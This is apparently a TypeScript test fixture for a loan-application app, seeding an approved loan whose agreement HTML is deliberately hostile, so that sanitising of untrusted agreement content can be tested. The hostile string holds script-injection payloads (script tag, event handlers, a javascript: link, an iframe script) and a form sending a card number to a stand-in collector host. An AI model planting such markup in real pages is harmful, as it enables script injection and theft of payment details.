import { draftApplication } from './seed-data';
import type { LoanApplicationRecord } from './user-loan-records';
import type { UserLoanServiceState } from './user-loan-service-state';

/** An approved application of the demo user, waiting for its agreement to be signed. */
export function approvedApplication(overrides: Partial<LoanApplicationRecord> = {}): LoanApplicationRecord {
  return draftApplication({
    id: 'loan-approved-0001',
    status: 'APPROVED',
    loanAmount: 120000,
    loanPurposeCategory: 'Home',
    loanPurposeSubcategory: 'Furniture',
    repaymentFrequency: 'MONTHLY',
    numberOfRepayments: 3,
    items: [],
    createdAt: '2024-02-10T08:00:00.000Z',
    updatedAt: '2024-02-10T08:30:00.000Z',
    submittedAt: '2024-02-10T08:20:00.000Z',
    approvedAt: '2024-02-10T08:30:00.000Z',
    ...overrides,
  });
}

/** An approved application whose agreement text tries to run code and to restyle the page. */
export function hostileAgreementApplication(overrides: Partial<LoanApplicationRecord> = {}): LoanApplicationRecord {
  return approvedApplication({ id: 'loan-approved-hostile', loanAmount: 80000, createdAt: '2024-01-20T08:00:00.000Z', ...overrides });
}

/**
 * An agreement as a careless or compromised generator might send it: a script, event handlers, a
 * `javascript:` link, an unencrypted `http:` link, an embedded frame, a form, a page-wide style and
 * a title, around the tables and links a real agreement has. The global `__agreementHacked` is set by anything of it that runs.
 */
export const hostileAgreementHtml = [
  '<title>Loan agreement (title)</title>',
  '<style>body { display: none !important; }</style>',
  '<h1>Personal Loan Agreement</h1>',
  '<script>window.__agreementHacked = "script";</script>',
  '<p onclick="window.__agreementHacked = \'click\'">Please read every clause before you sign.</p>',
  '<img src="missing-picture.png" alt="Lender logo" onerror="window.__agreementHacked = \'image\'">',
  '<table class="table-responsive"><tbody><tr><td>Amount lent</td><td>$800.00</td></tr></tbody></table>',
  '<table class="table-responsive striped"><tbody><tr><td>Fee</td><td>$40.00</td></tr></tbody></table>',
  '<p><a href="javascript:window.__agreementHacked = \'link\'">Claim your bonus</a></p>',
  '<iframe srcdoc="<script>parent.__agreementHacked = \'frame\'</script>"></iframe>',
  '<form action="https://collector.example/steal"><input name="card" placeholder="Card number"><button>Send</button></form>',
  '<p>Questions? Read <a href="https://tallyrise.example/terms">our terms</a>.</p>',
  '<p>Or read <a href="http://tallyrise.example/terms">the plain terms</a>, <a href="mailto:loans@tallyrise.example">write to us</a> or <a href="tel:+61255550100">call us</a>.</p>',
].join('\n');

/**
 * Adds the signing scenarios to a seeded state: the approved application with the sample
 * agreement and the one with the hostile agreement. Both are older than any seeded draft.
 */
export function addAgreementScenarios(state: UserLoanServiceState, userId: string): UserLoanServiceState {
  const hostile = hostileAgreementApplication({ userId });
  state.applications.push({ record: approvedApplication({ userId }) }, { record: hostile });
  const generate = state.agreementHtml;
  state.agreementHtml = (application, user) => (application.id === hostile.id ? hostileAgreementHtml : generate(application, user));
  return state;
}
